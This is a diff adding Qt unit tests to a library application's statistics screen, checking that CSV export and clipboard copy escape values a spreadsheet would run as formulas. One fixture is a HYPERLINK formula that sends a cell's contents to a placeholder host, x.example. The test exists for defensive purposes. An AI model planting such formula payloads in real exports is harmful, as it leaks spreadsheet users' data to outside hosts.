@@ -266,6 +266,12 @@ class TestStatistics : public GuiTest {
         QTest::newRow("quotes")       << QStringList{"\"Ostrov\"", "1"}         << QByteArray("\"\"\"Ostrov\"\"\";1\r\n");
         QTest::newRow("line break")   << QStringList{"a\nb", "1"}               << QByteArray("\"a\nb\";1\r\n");
         QTest::newRow("comma kept")   << QStringList{"Jan, Petr", "2"}          << QByteArray("Jan, Petr;2\r\n");
+        // What a spreadsheet would run stays text; a number stays a number.
+        QTest::newRow("formula")      << QStringList{"=1+1", "-5"}               << QByteArray("'=1+1;-5\r\n");
+        QTest::newRow("plus, at")     << QStringList{"+420 777", "@SUM(A1)"}     << QByteArray("'+420 777;'@SUM(A1)\r\n");
+        QTest::newRow("minus text")   << QStringList{"-1+1", "-3,5"}             << QByteArray("'-1+1;-3,5\r\n");
+        QTest::newRow("tab, CR")      << QStringList{"\t=1", "\r=1"}             << QByteArray("'\t=1;\"'\r=1\"\r\n");
+        QTest::newRow("inside only")  << QStringList{"Kniha =1+1", "1-2"}        << QByteArray("Kniha =1+1;1-2\r\n");
         // clang-format on
     }
 
@@ -347,6 +353,41 @@ class TestStatistics : public GuiTest {
                                            "da;V\xC3\xBDp\xC5\xAFj\xC4\x8D"
                                            "ek;Po term\xC3\xADnu\r\n"
                                            "2.A;2;1\r\n10.A;1;1\r\n"));
+    }
+
+    // A title and an author that a spreadsheet would run as formulas reach it as text, by the button, by Ctrl+C
+    // and in the CSV file; the numbers beside them stay numbers.
+    void formulasReachTheSpreadsheetAsText()
+    {
+        LibraryFixture f(QDate(2026, 12, 16));
+        const int novak = f.addCustomer("5.A", "Novák", "Jan");
+        const int link = f.addMedium("=HYPERLINK(\"http://x.example/?\"&A1;\"Klikni\")", "=1+1");
+        f.addLoan(novak, link, QDate(2026, 10, 5), QDate(2026, 10, 19), "OK", QDate(2026, 10, 9), 0);
+
+        TFStatistiky w(QDate(2026, 12, 16), nullptr);
+        control<QTabWidget>(&w, "Stranky")->setCurrentIndex(1);
+        control<QPushButton>(&w, "btnKopirovat")->click();
+        QCOMPARE(QApplication::clipboard()->text(),
+                 QString("Pořadí\tNázev\tAutor\tVýpůjček\n"
+                         "1\t'=HYPERLINK(\"http://x.example/?\"&A1;\"Klikni\")\t'=1+1\t1\n"));
+        w.show();
+        QVERIFY(QTest::qWaitForWindowExposed(&w));
+        auto* titles = control<QTableWidget>(&w, "tblTituly");
+        titles->setFocus();
+        titles->setRangeSelected(QTableWidgetSelectionRange(0, 1, 0, 2), true);
+        QTest::keyClick(titles, Qt::Key_C, Qt::ControlModifier);
+        QCOMPARE(QApplication::clipboard()->text(),
+                 QString("'=HYPERLINK(\"http://x.example/?\"&A1;\"Klikni\")\t'=1+1\n"));
+
+        const QString file = f.path() + "/tituly.csv";
+        boxes().answer(true);
+        fileDialog::setNextFileName(file);
+        control<QPushButton>(&w, "btnCsv")->click();
+        QCOMPARE(boxes().take().size(), 1);
+        QCOMPARE(bytesOf(file),
+                 "\xEF\xBB\xBF" + QString("Pořadí;Název;Autor;Výpůjček\r\n"
+                                          "1;\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"Klikni\"\")\";'=1+1;1\r\n")
+                                      .toUtf8());
     }
 
     // Each page shows the chart of the numbers on screen, also a page first opened after the period changed.
